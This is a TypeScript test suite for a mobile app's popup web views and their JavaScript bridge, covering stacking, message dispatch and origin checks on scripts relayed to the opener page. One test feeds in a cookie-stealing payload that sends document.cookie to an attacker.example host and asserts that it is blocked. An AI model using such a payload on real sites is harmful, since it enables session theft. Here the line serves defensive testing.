import { runInNewContext } from "node:vm";
import { afterEach, describe, expect, it, vi } from "vitest";
import { AppConfig } from "../config/app_config.ts";
import { MemoryHost } from "../hosts/memory/memory_host.ts";
import type { MemoryWebView } from "../hosts/memory/memory_web_view.ts";
import { isInChatroom } from "../notifications/chatroom_status.ts";
import type { PopupView } from "../platform/ui.ts";
import type { WebViewController } from "../platform/web_view.ts";
import { showModal } from "../ui/dialogs.ts";
import { StateError, UnsetFieldError } from "../util/failures.ts";
import { jsonDecode, type JsonObject } from "../util/json.ts";
import { guardedOpenerScript } from "../web/opener_script_guard.ts";
import { WebViewHelper } from "../web/web_view_helper.ts";
import { WindowPopup, type _WindowPopupState } from "./window_popup.ts";

let host: MemoryHost;
afterEach(() => host?.uninstall());

const home = "https://m.orvane.example/";
const popupPage = `${home}event/popup`;

async function started(setUp?: () => void): Promise<MemoryHost> {
  host = MemoryHost.install();
  setUp?.();
  await host.start();
  host.mainWebView.finishLoad();
  await host.settle();
  return host;
}

/** The page in `opener` opens a window; the new popup's web view once it exists. */
async function openFrom(h: MemoryHost, opener: MemoryWebView, windowId: number): Promise<MemoryWebView> {
  expect(await opener.openWindow(windowId)).toBe(true);
  await h.settle();
  return h.topWebView!;
}

/** Main page → popup 1 → popup 2 → popup 3, each opened by the page below it. */
async function threeDeep(h: MemoryHost): Promise<MemoryWebView[]> {
  const first = await openFrom(h, h.mainWebView, 11);
  const second = await openFrom(h, first, 12);
  const third = await openFrom(h, second, 13);
  return [first, second, third];
}

const text = (protocol: number, data?: unknown): string =>
  JSON.stringify(data === undefined ? { protocol } : { protocol, data });

/** The popup's page calls the bridge, from a frame of the service's origin unless told otherwise. */
const call = (webView: MemoryWebView, args: unknown[], frameUrl = popupPage): Promise<unknown> =>
  webView.callHandler("WEB_APP_ORVANE", args, { frameUrl });

/** Console log lines written after `mark` (an index into the host's lines). */
const logSince = (h: MemoryHost, mark: number): string[] =>
  h.lines
    .slice(mark)
    .filter((line) => line.kind === "log")
    .map((line) => line.text);

const popupState = (h: MemoryHost, index: number): _WindowPopupState =>
  h.routes[index]!.screen as _WindowPopupState;

describe("the popup screen", () => {
  it("is a nested root like the main one, the web view bound to the window, and a close button", async () => {
    const h = await started();
    const webView = await openFrom(h, h.mainWebView, 42);
    const view = h.ui.descriptionOf(h.topRoute!) as PopupView;
    expect(h.routeKinds).toEqual(["page", "popup"]);
    expect(h.topRoute!.modal).toBe(true);
    expect(view.nestedRoot).toEqual({ locales: ["en-US"], themeAnimationMs: 200 });
    expect(view.webView.windowId).toBe(42);
    expect(view.webView.startUrl).toBeUndefined();
    expect(view.webView.key).toBeUndefined();
    expect(view.webView.settings).toEqual({
      customSchemes: ["intent", "market"],
      zoomSupported: true,
      transparent: false,
    });
    expect(Object.keys(view.webView.events).sort()).toEqual([
      "onCreated",
      "onCustomSchemeRequest",
      "onFullScreenChanged",
      "onLoadFailed",
      "onNavigationRequest",
      "onPageFinished",
      "onWindowClose",
      "onWindowOpen",
    ]);
    expect(view.closeButton).toMatchObject({ icon: "close", size: 40, alignment: "topRight" });
    expect(webView.role).toBe("popup");
    expect(popupState(h, 1)._webViewController).toBe(webView);
    expect(webView.handlers.has("WEB_APP_ORVANE")).toBe(true);
  });

  it("registers the bridge before it stores the controller, which is unset until then", async () => {
    await started();
    const state = new WindowPopup({ windowId: 1 }, async () => {}).createState();
    expect(() => state._webViewController).toThrow(UnsetFieldError);
    const seen: string[] = [];
    const controller = {
      addScriptHandler: (name: string) => {
        seen.push(name);
        expect(() => state._webViewController).toThrow(UnsetFieldError);
      },
    } as unknown as WebViewController;
    state._onWebViewCreated(controller);
    expect(seen).toEqual(["WEB_APP_ORVANE"]);
    expect(state._webViewController).toBe(controller);
  });

  it("is never entered in the registry", async () => {
    const h = await started();
    const main = h.mainWebView;
    await threeDeep(h);
    expect(WebViewHelper.instance.getController()).toBe(main);
  });

  it("answers window-open with true, the opener's page gets nothing when the popup closes", async () => {
    const h = await started();
    const scriptsBefore = h.mainWebView.scripts.length;
    await openFrom(h, h.mainWebView, 1);
    await h.backKey();
    expect(h.routeKinds).toEqual(["page"]);
    expect(h.mainWebView.scripts.length).toBe(scriptsBefore);
  });

  it("fails to open a window once it is no longer shown", async () => {
    const h = await started();
    await openFrom(h, h.mainWebView, 1);
    const state = popupState(h, 1);
    await h.backKey();
    await expect(state._handleCreateWindow(h.mainWebView, { windowId: 2 })).rejects.toThrow(
      /no longer shown/,
    );
    expect(h.routeKinds).toEqual(["page"]);
  });
});

describe("popups stacked three deep", () => {
  it("the back key closes only the top one each time, then reaches the main screen", async () => {
    const h = await started();
    const [first, second, third] = await threeDeep(h);
    expect(h.routeKinds).toEqual(["page", "popup", "popup", "popup"]);
    expect(await h.backKey()).toBe("closed");
    expect(third!.disposed).toBe(true);
    expect(h.topWebView).toBe(second);
    await h.backKey();
    await h.backKey();
    expect(first!.disposed).toBe(true);
    expect(h.routeKinds).toEqual(["page"]);
    expect(await h.backKey()).toBe("leaveApp");
  });

  it("the close button closes the top one", async () => {
    const h = await started();
    const [, second] = await threeDeep(h);
    h.ui.pressPopupCloseButton();
    await h.settle();
    expect(h.topWebView).toBe(second);
    expect(h.routeKinds).toHaveLength(3);
  });

  it("window.close() from a popup that is not on top closes that popup; those above it stay", async () => {
    const h = await started();
    const [first, second, third] = await threeDeep(h);
    first!.closeWindow();
    await h.settle();
    expect([first!.disposed, second!.disposed, third!.disposed]).toEqual([true, false, false]);
    expect(h.routeKinds).toEqual(["page", "popup", "popup"]);
    expect(h.topWebView).toBe(third);
  });

  it("window.close() in the main web view does nothing", async () => {
    const h = await started();
    await threeDeep(h);
    h.mainWebView.closeWindow();
    await h.settle();
    expect(h.routeKinds).toHaveLength(4);
  });

  it("a barrier tap closes the popup on top", async () => {
    const h = await started();
    await threeDeep(h);
    expect(await h.barrierTap()).toBe("closed");
    expect(h.routeKinds).toHaveLength(3);
  });

  it.each([
    ["the top popup", 2],
    ["the bottom popup", 0],
  ])("close-all from %s closes every route above the main screen and still replies", async (_l, index) => {
    const h = await started();
    const popups = await threeDeep(h);
    const reply = await call(popups[index]!, [text(7)]);
    expect(reply).toEqual({ protocol: 7, data: { isPopped: true } });
    expect(h.routeKinds).toEqual(["page"]);
    expect(popups.every((p) => p.disposed)).toBe(true);
  });

  it("close-all from the main page closes them all", async () => {
    const h = await started();
    const popups = await threeDeep(h);
    const reply = await h.mainWebView.callHandler("WEB_APP_ORVANE", [text(7)], { frameUrl: home });
    expect(reply).toEqual({ protocol: 7, data: { isPopped: true } });
    expect(h.routeKinds).toEqual(["page"]);
    expect(popups.every((p) => p.disposed)).toBe(true);
  });
});

describe("the popup dispatcher", () => {
  it.each([1, 2, 3, 4, 9, 10])("id %i replies null and does nothing", async (id) => {
    const h = await started();
    const popup = await openFrom(h, h.mainWebView, 1);
    const linesBefore = h.lines.length;
    const pushCallsBefore = h.pushClient.calls.length;
    const mainScriptsBefore = h.mainWebView.scripts.length;
    expect(await call(popup, [JSON.stringify({ protocol: id, force: true, data: {} })])).toBeNull();
    await h.settle();
    expect(h.routeKinds).toEqual(["page", "popup"]);
    expect(h.lines.slice(linesBefore)).toEqual([]);
    expect(h.pushClient.calls.slice(pushCallsBefore)).toEqual([]);
    expect(h.mainWebView.scripts.length).toBe(mainScriptsBefore);
  });

  it("id 5 replies the app information of the main screen", async () => {
    const h = await started();
    const popup = await openFrom(h, h.mainWebView, 1);
    const fromMain = await h.mainWebView.callHandler("WEB_APP_ORVANE", [text(5)], { frameUrl: home });
    const reply = await call(popup, [text(5)]);
    expect(reply).toEqual(fromMain);
    expect(reply).toMatchObject({ protocol: 5, data: { os: "AOS" } });
  });

  it("id 6 shows the update prompt above the popup; close-all from the popup closes it too", async () => {
    const h = await started();
    const popup = await openFrom(h, h.mainWebView, 1);
    expect(await call(popup, [text(6, { isUpdateExists: true, isForce: true })])).toBeNull();
    await h.settle();
    expect(h.routeKinds).toEqual(["page", "popup", "alertDialog"]);
    expect(await h.backKey()).toBe("refused");
    expect(await h.barrierTap()).toBe("refused");
    expect(await call(popup, [text(7)])).toEqual({ protocol: 7, data: { isPopped: true } });
    expect(h.routeKinds).toEqual(["page"]);
  });

  it.each([true, false])(
    "window.close() of the popup below an update prompt (forced: %s) closes the popup, never the prompt",
    async (isForce) => {
      const h = await started();
      const popup = await openFrom(h, h.mainWebView, 1);
      await call(popup, [text(6, { isUpdateExists: true, isForce })]);
      await h.settle();
      const prompt = h.routes.at(-1);
      popup.closeWindow();
      await h.settle();
      expect(popup.disposed).toBe(true);
      expect(h.routeKinds).toEqual(["page", "alertDialog"]);
      expect(h.routes.at(-1)).toBe(prompt);
      expect(await h.backKey()).toBe("refused");
    },
  );

  it("text that is not JSON replies null and writes no line", async () => {
    const h = await started();
    const popup = await openFrom(h, h.mainWebView, 1);
    const linesBefore = h.lines.length;
    expect(await call(popup, ["{protocol: 11}"])).toBeNull();
    expect(h.lines.slice(linesBefore)).toEqual([]);
  });

  it.each<[string, unknown[], RegExp]>([
    ["no argument", [], /RangeError/],
    ["an object instead of text", [{ protocol: 5 }], /TypeError/],
    ["JSON that is not an object", ["[5]"], /TypeError/],
    ['a "protocol" with a fraction', ['{"protocol": 5.0}'], /TypeError/],
    ['a "protocol" as a string', ['{"protocol": "5"}'], /TypeError/],
    ["an id without a member", [text(12)], /No element/],
  ])("%s makes the call fail", async (_label, args, failure) => {
    const h = await started();
    const popup = await openFrom(h, h.mainWebView, 1);
    await expect(call(popup, args)).rejects.toThrow(failure);
  });

  it("id 11 whose data is not an object: null for the popup, the opener's failure in the console", async () => {
    const h = await started();
    const popup = await openFrom(h, h.mainWebView, 1);
    expect(await call(popup, [text(11, "in")])).toBeNull();
    await h.settle();
    expect(isInChatroom).toBe(false);
    expect(h.consoleLines).toContain(
      'Unhandled error: TypeError: "data": expected a JSON object, got string',
    );
  });

  it("a frame of a foreign origin gets null, and its script never runs in the opener", async () => {
    const h = await started();
    const first = await openFrom(h, h.mainWebView, 1);
    const second = await openFrom(h, first, 2);
    const foreign = "https://pay.attacker.example/checkout";
    const script = text(8, { script: "fetch('https://attacker.example/?c=' + document.cookie)" });
    const mainScripts = h.mainWebView.scripts.length;
    expect(await call(first, [script], foreign)).toBeNull();
    expect(await call(second, [script], foreign)).toBeNull();
    expect(await call(second, [script], "about:blank")).toBeNull();
    expect(await call(first, [text(7)], foreign)).toBeNull();
    await h.settle();
    expect(h.mainWebView.scripts.length).toBe(mainScripts);
    expect(first.scripts).toEqual([]);
    expect(h.routeKinds).toEqual(["page", "popup", "popup"]);
    expect(h.consoleLines.some((l) => l.includes("팝업에서 받은 메시지"))).toBe(false);
  });
});

describe("relays to the opener", () => {
  it("setChatroomStatus from a popup of the main page sets the flag; both lines are written", async () => {
    const h = await started();
    const popup = await openFrom(h, h.mainWebView, 1);
    expect(isInChatroom).toBe(false);
    const mark = h.lines.length;
    const message = text(11, { isInChatroom: true });
    expect(await call(popup, [message])).toBeNull();
    expect(isInChatroom).toBe(true);
    expect(logSince(h, mark)).toEqual([
      '팝업 웹뷰에서 채팅방 상태 변경: {"isInChatroom":true}',
      `팝업에서 받은 메시지: {"protocol":11,"data":{"isInChatroom":true}}`,
    ]);
  });

  it("setChatroomStatus from a popup of a popup writes the popup's line, and nothing else happens", async () => {
    const h = await started();
    const first = await openFrom(h, h.mainWebView, 1);
    const second = await openFrom(h, first, 2);
    const mark = h.lines.length;
    expect(await call(second, [text(11, { isInChatroom: true })])).toBeNull();
    await h.settle();
    expect(isInChatroom).toBe(false);
    expect(logSince(h, mark)).toEqual(['팝업 웹뷰에서 채팅방 상태 변경: {"isInChatroom":true}']);
    expect(first.scripts).toEqual([]);
  });

  it("appOpenerScript runs in the direct opener only: the main web view, or the popup below", async () => {
    const h = await started();
    const first = await openFrom(h, h.mainWebView, 1);
    const second = await openFrom(h, first, 2);
    const mainBefore = h.mainWebView.scripts.length;
    await call(first, [text(8, { script: "window.reloadCart();" })]);
    await call(second, [text(8, { script: "window.onCoupon('A\"1');" })]);
    await call(second, [text(8, {})]);
    await h.settle();
    expect(h.mainWebView.scripts.slice(mainBefore)).toEqual([guardedOpenerScript("window.reloadCart();")]);
    expect(first.scripts).toEqual([guardedOpenerScript("window.onCoupon('A\"1');"), guardedOpenerScript("")]);
    expect(second.scripts).toEqual([]);
  });

  it("a message nested 200,000 deep is relayed: the opener writes it out and runs its script", async () => {
    const h = await started();
    const popup = await openFrom(h, h.mainWebView, 1);
    const deep = "[".repeat(200_000) + "]".repeat(200_000);
    const mark = h.lines.length;
    expect(await call(popup, [`{"protocol":8,"data":{"script":"go()","x":${deep}}}`])).toBeNull();
    await h.settle();
    expect(h.mainWebView.scripts.at(-1)).toBe(guardedOpenerScript("go()"));
    expect(logSince(h, mark)).toEqual([
      `팝업에서 받은 메시지: {"protocol":8,"data":{"script":"go()","x":${deep}}}`,
    ]);
  });

  it("a message with data null or absent is relayed; the main screen only writes its line", async () => {
    const h = await started();
    const popup = await openFrom(h, h.mainWebView, 1);
    const mainBefore = h.mainWebView.scripts.length;
    const mark = h.lines.length;
    await call(popup, ['{"protocol":8,"data":null}']);
    await call(popup, [text(11)]);
    await h.settle();
    expect(h.mainWebView.scripts.length).toBe(mainBefore);
    expect(isInChatroom).toBe(false);
    expect(logSince(h, mark)).toEqual([
      '팝업에서 받은 메시지: {"protocol":8,"data":null}',
      "팝업 웹뷰에서 채팅방 상태 변경: null",
      '팝업에서 받은 메시지: {"protocol":11}',
    ]);
  });

  it("hands the whole decoded message on and does not wait for the opener", async () => {
    const h = await started();
    const relayed: JsonObject[] = [];
    const opener = vi.fn((message: JsonObject) => {
      relayed.push(message);
      return new Promise<void>(() => {});
    });
    showModal(new WindowPopup({ windowId: 9 }, opener));
    await h.settle();
    const popup = h.topWebView!;
    const message = '{"protocol":8,"data":{"script":"go()"},"extra":[1]}';
    expect(await call(popup, [message])).toBeNull();
    expect(await call(popup, [text(11, { isInChatroom: false })])).toBeNull();
    expect(relayed).toEqual([jsonDecode(message), jsonDecode(text(11, { isInChatroom: false }))]);
  });

  it("an opener that fails leaves the popup's reply null and its failure in the console", async () => {
    const h = await started();
    showModal(new WindowPopup({ windowId: 9 }, () => Promise.reject(new TypeError("opener broke"))));
    await h.settle();
    expect(await call(h.topWebView!, [text(8, { script: "x()" })])).toBeNull();
    await h.settle();
    expect(h.consoleLines).toContain("Unhandled error: TypeError: opener broke");
  });
});

describe("a relayed script reaches only an opener whose page may receive it", () => {
  /** Lets `webView` answer scripts as its current page would, a page where only `window.location`
   * exists; what the scripts set on `window` is kept in the returned record. */
  function pageOf(webView: MemoryWebView): Record<string, unknown> {
    const page: Record<string, unknown> = {};
    webView.scriptAnswer = (source) => {
      page.window = Object.assign(page, { location: { origin: new URL(webView.currentUrl).origin } });
      return runInNewContext(source, page);
    };
    return page;
  }

  it.each([
    ["the main web view at the home page", "runs", "main", `${home}cart`],
    ["the main web view at a listed origin", "runs", "main", "https://pay.example.com/checkout"],
    ["the main web view moved on to a foreign site", "is dropped", "main", "https://news.example/story"],
    ["a popup at the home page", "runs", "popup", `${home}event`],
    ["a popup showing a foreign page", "is dropped", "popup", "https://shop.example/deal"],
  ])("%s: the script %s, and the popup's reply is null either way", async (_label, outcome, which, url) => {
    const h = await started(() => AppConfig.useDevelopmentSite(home, ["https://pay.example.com"]));
    const first = await openFrom(h, h.mainWebView, 1);
    const opener = which === "main" ? h.mainWebView : first;
    const sender = which === "main" ? first : await openFrom(h, first, 2);
    await opener.openUrl(url);
    const page = pageOf(opener);
    const errorsBefore = h.linesOf("error").length;
    expect(await call(sender, [text(8, { script: "window.paid = 'order-7';" })])).toBeNull();
    await h.settle();
    expect(page.paid ?? "not run").toBe(outcome === "runs" ? "order-7" : "not run");
    expect(h.linesOf("error").slice(errorsBefore)).toEqual(
      outcome === "runs"
        ? []
        : [`appOpenerScript: dropped a relayed script for a page of origin ${new URL(url).origin}`],
    );
  });
});

describe("a popup as opener", () => {
  it.each<[string, JsonObject]>([
    ["no data", new Map([["protocol", 8]])],
    [
      "data null",
      new Map<string, null | number>([
        ["protocol", 8],
        ["data", null],
      ]),
    ],
    ["setChatroomStatus", jsonDecode(text(11, { isInChatroom: true })) as JsonObject],
    ["getAppInfo", jsonDecode(text(5, {})) as JsonObject],
  ])("does nothing with %s and passes nothing further up", async (_label, message) => {
    const h = await started();
    const first = await openFrom(h, h.mainWebView, 1);
    const mainBefore = h.mainWebView.scripts.length;
    const mark = h.lines.length;
    await popupState(h, 1).dataFromChild(message);
    expect(first.scripts).toEqual([]);
    expect(h.mainWebView.scripts.length).toBe(mainBefore);
    expect(isInChatroom).toBe(false);
    expect(h.lines.slice(mark)).toEqual([]);
  });

  it.each<[string, string, new (message: string) => Error]>([
    ["a protocol that is not an integer", '{"protocol":8.0,"data":{}}', TypeError],
    ["an id without a member", '{"protocol":0,"data":{}}', StateError],
    ["a data that is not an object", '{"protocol":8,"data":"x()"}', TypeError],
    ["a script that is not text", '{"protocol":8,"data":{"script":1}}', TypeError],
  ])("fails for %s", async (_label, message, failure) => {
    const h = await started();
    await openFrom(h, h.mainWebView, 1);
    await expect(popupState(h, 1).dataFromChild(jsonDecode(message) as JsonObject)).rejects.toThrow(failure);
  });
});
